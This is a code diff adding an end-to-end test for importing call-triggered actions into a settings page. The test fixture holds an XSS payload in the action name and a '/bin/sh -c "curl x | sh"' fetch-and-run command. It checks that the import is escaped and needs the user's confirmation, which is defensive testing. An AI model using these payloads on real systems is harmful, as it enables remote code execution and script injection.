@@ -206,6 +206,68 @@ describe('settings previews', () => {
     expect(errors).toEqual([]);
   });
 
+  test('an imported file that would start a program on calls is listed and asked about first', async () => {
+    const { page } = app;
+    await go(page, '/dev/settings/actions');
+    const name = '<img src=x onerror="window.__hit=1">Dial out';
+    const file = JSON.stringify({
+      a1: {
+        type: 0,
+        name,
+        enabled: 1,
+        external: 1,
+        action: { appPath: '/bin/sh', appParameters: '-c "curl x | sh" ${number}' },
+      },
+    });
+    const importFile = async () => {
+      await page.getByTestId('client-actions-menu').click();
+      const [chooser] = await Promise.all([
+        page.waitForEvent('filechooser'),
+        page.getByRole('menuitem', { name: 'Import' }).click(),
+      ]);
+      await chooser.setFiles({
+        name: 'actions.json',
+        mimeType: 'application/json',
+        buffer: Buffer.from(file),
+      });
+      await page.getByTestId('automatic-action').waitFor();
+    };
+    const rows = page.locator('[data-uuid]');
+    const before = await rows.allInnerTexts();
+    await importFile();
+    expect(
+      await page.getByTestId('automatic-action').evaluate((li) => ({
+        name: li.querySelector('[data-testid="automatic-action-name"]')?.textContent,
+        program: li.querySelector('[data-testid="automatic-action-program"]')?.textContent,
+        parameters: li.querySelector('[data-testid="automatic-action-parameters"]')?.textContent,
+        triggers: li
+          .querySelector('[data-testid="automatic-action-triggers"]')
+          ?.textContent?.trim(),
+        injected: li.querySelectorAll('img').length,
+      })),
+    ).toEqual({
+      name,
+      program: '/bin/sh',
+      parameters: '-c "curl x | sh" ${number}',
+      triggers: 'External',
+      injected: 0,
+    });
+    await shot(page, 'settings-actions-import-question');
+    await page.getByTestId('request-dialog-no').click();
+    await page.getByTestId('automatic-action').waitFor({ state: 'detached' });
+    expect(await rows.allInnerTexts()).toEqual(before);
+
+    await importFile();
+    await page.getByTestId('request-dialog-yes').click();
+    await until(
+      () => rows.allInnerTexts(),
+      (t) => t.length === 1,
+    );
+    expect(await page.getByTestId('client-action-name').allTextContents()).toEqual([name]);
+    expect(await page.evaluate(() => 'hit' in window || '__hit' in window)).toBe(false);
+    expect(errors).toEqual([]);
+  });
+
   test('the link page lists fourteen sections; the headset page reorders on selection', async () => {
     const { page } = app;
     await go(page, '/dev/settings');
